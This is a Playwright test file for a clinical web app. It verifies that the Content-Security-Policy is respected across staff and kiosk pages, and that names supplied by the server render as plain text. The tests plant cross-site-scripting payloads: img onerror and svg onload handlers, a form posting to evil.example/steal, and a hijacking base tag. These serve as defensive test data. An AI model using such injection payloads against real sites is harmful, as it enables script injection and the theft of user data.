import type { Page } from '@playwright/test';

import { FIXTURE_SESSION } from '../server/fixtures';
import { templates } from '../server/fixtures/clinical/plans';
import { expectPath, navigateInApp, openInApp, shownPage } from '../support/app';
import { ACCOUNTS, drawSignature, enterRealm, selectPatient, signIn, startFlow } from '../support/drivers';
import { SIGNED_IN_DEMO, expect, seedStorage, test } from '../support/test';

/**
 * The app as shipped runs under its Content-Security-Policy: the main road,
 * from the realm page to a signed privacy notice, and every other page break
 * no rule of it.
 */

test.use({ viewport: { width: 1180, height: 820 }, screen: { width: 1180, height: 820 }, hasTouch: true });

/** Every policy violation of the page, from the first document on, and the console's reports of them. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  const consoleReports: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) consoleReports.push(m.text());
  });
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}`),
    );
  });
  return async () => [
    ...(await page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations)),
    ...consoleReports,
  ];
}

test('the main road breaks no rule of the policy', async ({ page, fake }) => {
  const violations = await recordViolations(page);
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");

  await enterRealm(page, 'demo', { open: false });
  await expectPath(page, '/login');
  await signIn(page, ACCOUNTS.doctor);
  await expectPath(page, '/patient-list/0');
  await selectPatient(page, 'Okafor', 'Desmond Okafor-Lyle');
  await startFlow(page, /HIPAA\s+Form/);
  await expectPath(page, '/hipaa-form/2');
  const notice = shownPage(page, 'app-hipaa-form');
  await notice.getByRole('button', { name: 'Sign & Save' }).click();
  await drawSignature(page);
  await notice.locator('.signing-popover ion-button.save').click();
  await fake.waitForRequests({ method: 'POST', path: 'api/zund/signature/hipaa/2' });
  await expectPath(page, '/patient-list/2');
  await expect(shownPage(page, 'app-patient-list').locator('[data-entry="hipaa"]')).toHaveClass(/\bsigned\b/);

  expect(await violations()).toEqual([]);

  // The recorder itself sees a violation: an inline script is refused.
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true';
    document.body.append(script);
  });
  await expect.poll(async () => (await violations()).length).toBeGreaterThan(0);
  expect(await page.evaluate(() => (window as unknown as { inlineRan?: boolean }).inlineRan)).toBeUndefined();
});

/** A server name carrying every kind of element that could act: a handler, a form to another host, a new base. */
function planted(name: string): string {
  return (
    `${name} <img src=x onerror="window.__planted='img'"><svg onload="window.__planted='svg'"></svg>` +
    `<form action="https://evil.example/steal"><button>Go</button></form><base href="https://evil.example/">`
  );
}

/** Elements made from planted names, in the document and in every shadow root under it. */
function plantedElements(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = [];
    const visit = (root: Document | ShadowRoot) => {
      for (const el of root.querySelectorAll('img[src="x"], svg[onload], form, base[href*="evil"]'))
        found.push(el.tagName.toLowerCase());
      for (const el of root.querySelectorAll('*')) if (el.shadowRoot) visit(el.shadowRoot);
    };
    visit(document);
    return found;
  });
}

test('server names in the plan, template, phase and visit selects stay text', async ({ page, fake }) => {
  const violations = await recordViolations(page);
  const [first] = templates();
  await fake.fault({
    path: 'api/admin/tpprint/config/all',
    fault: 'json',
    body: [{ id: first.id, config: { ...first, name: planted('Template') } }],
  });
  await fake.fault({
    path: 'api/zund/tplans/patientId/3',
    fault: 'json',
    body: [
      {
        id: 302,
        name: planted('Plan'),
        status: 'selected',
        phaseList: [{ name: 1 }, { name: planted('Phase') }],
        visitInfo: [{ phase: 1, visit: 1, visitDisplay: planted('Visit') }],
      },
    ],
  });
  await seedStorage(page, SIGNED_IN_DEMO);
  await page.goto('/patient-list/0');
  await expect(shownPage(page, 'app-patient-list')).toBeVisible();
  await navigateInApp(page, '/treatment-plan/3');
  const tp = shownPage(page, 'app-treatment-plan');
  const dialog = page.locator('ion-modal app-tp-template-modal');
  await expect(dialog).toContainText('Template <img src=x');
  await dialog.getByRole('button', { name: 'Select' }).click();
  await expect(page.locator('ion-modal')).toHaveCount(0);

  const sheet = page.locator('ion-action-sheet');
  for (const [select, name] of [
    ['plan-select', 'Plan'],
    ['template-select', 'Template'],
    ['phase-select', 'Phase'],
  ] as const) {
    await tp.locator(`ion-select.${select}`).click();
    await expect(sheet.locator('.action-sheet-button', { hasText: `${name} <img src=x` })).toBeVisible();
    expect(await plantedElements(page)).toEqual([]);
    await sheet.locator('.action-sheet-button', { hasText: /^\s*Cancel\s*$/ }).click();
    await expect(sheet).toHaveCount(0);
  }
  // The visits are those of a numbered phase.
  await tp.locator('ion-select.phase-select').click();
  await sheet.locator('.action-sheet-button', { hasText: /^\s*1\s*$/ }).click();
  await expect(sheet).toHaveCount(0);
  await tp.locator('ion-select.visit-select').click();
  await sheet.locator('.action-sheet-button', { hasText: 'Visit <img src=x' }).click();
  await expect(sheet).toHaveCount(0);
  // The chosen names show in the selects themselves, as text.
  await expect(tp.locator('ion-select.plan-select')).toHaveJSProperty('value', 302);
  expect(await plantedElements(page)).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __planted?: string }).__planted)).toBeUndefined();
  expect(await violations()).toEqual([]);
});

test('every page of the staff breaks no rule of the policy', async ({ page }) => {
  const violations = await recordViolations(page);
  await seedStorage(page, SIGNED_IN_DEMO);
  await page.goto('/patient-list/0');
  const list = shownPage(page, 'app-patient-list');
  await list.getByRole('button', { name: 'Desmond Okafor-Lyle (#2)' }).click();
  await expect(list.locator('.hub .name')).toHaveText('Desmond Okafor-Lyle');
  await page.waitForLoadState('networkidle');
  expect(await violations(), 'the patient list and hub').toEqual([]);
  for (const [url, selector] of [
    ['/hipaa-form/2', 'app-hipaa-form'],
    ['/confidential-info/2', 'app-confidential-info'],
    ['/medical-history/2', 'app-medical-history'],
    ['/dental-history/2', 'app-dental-history'],
    ['/other-hras/sleep apnea/5', 'app-other-hras'],
    ['/patient-customs/2/0', 'app-patient-customs'],
    ['/patient-customs/2/0;mode=icd', 'app-patient-customs'],
    ['/patient-consent/2', 'app-patient-consent'],
    ['/treatment-plan/3', 'app-treatment-plan'],
    ['/document-scanner/2', 'app-document-scanner'],
  ]) {
    await openInApp(page, url, selector);
    await page.waitForLoadState('networkidle');
    if (selector === 'app-treatment-plan') {
      const dialog = page.locator('ion-modal app-tp-template-modal');
      await dialog.getByRole('button', { name: 'Select' }).click();
      await expect(shownPage(page, selector).locator('app-tplan')).toBeVisible();
    }
    expect(await violations(), url).toEqual([]);
  }

  // The communication dialog, on the history that carries e-mail markup with handlers in it.
  await navigateInApp(page, '/patient-list/0');
  await expect(list).toBeVisible();
  await list.getByRole('button', { name: 'Thaddeus Nwachukwu-Hart (#8)' }).click();
  await expect(list.locator('.hub .name')).toHaveText('Thaddeus Nwachukwu-Hart');
  await list.getByRole('button', { name: 'Patient comm' }).click();
  const history = page.locator('ion-modal app-patient-communication-body');
  await expect(history.locator('.email-body').first()).toBeVisible();
  await page.waitForLoadState('networkidle');
  expect(await violations(), 'the communication dialog').toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __emailScriptRan?: boolean }).__emailScriptRan)).toBe(
    undefined,
  );
});

test('a consent template with handlers in its markup breaks no rule of the policy', async ({ page }) => {
  const violations = await recordViolations(page);
  await seedStorage(page, { realm: 'oakline', trailer: 'com', session: FIXTURE_SESSION });
  await page.goto('/patient-list/0');
  await expect(shownPage(page, 'app-patient-list')).toBeVisible();
  await page.waitForLoadState('networkidle');
  await navigateInApp(page, '/patient-consent/1');
  const list = shownPage(page, 'app-patient-consent');
  await list.locator('.consent-row', { hasText: 'Imported: Consent (Old)' }).click();
  await expect(page.frameLocator('iframe.template').locator('body')).toContainText('Imported consent text.');
  // Reports arrive as events a moment after the parsing.
  await page.waitForTimeout(500);
  expect(await violations()).toEqual([]);
});

test('the kiosk breaks no rule of the policy', async ({ page }) => {
  const violations = await recordViolations(page);
  await seedStorage(page, { ...SIGNED_IN_DEMO, isKiosk: true });
  await page.goto('/kiosk');
  await expect(shownPage(page, 'app-kiosk').getByText('Check-In For Your Scheduled Appointment')).toBeVisible();
  await page.waitForLoadState('networkidle');
  expect(await violations()).toEqual([]);
});
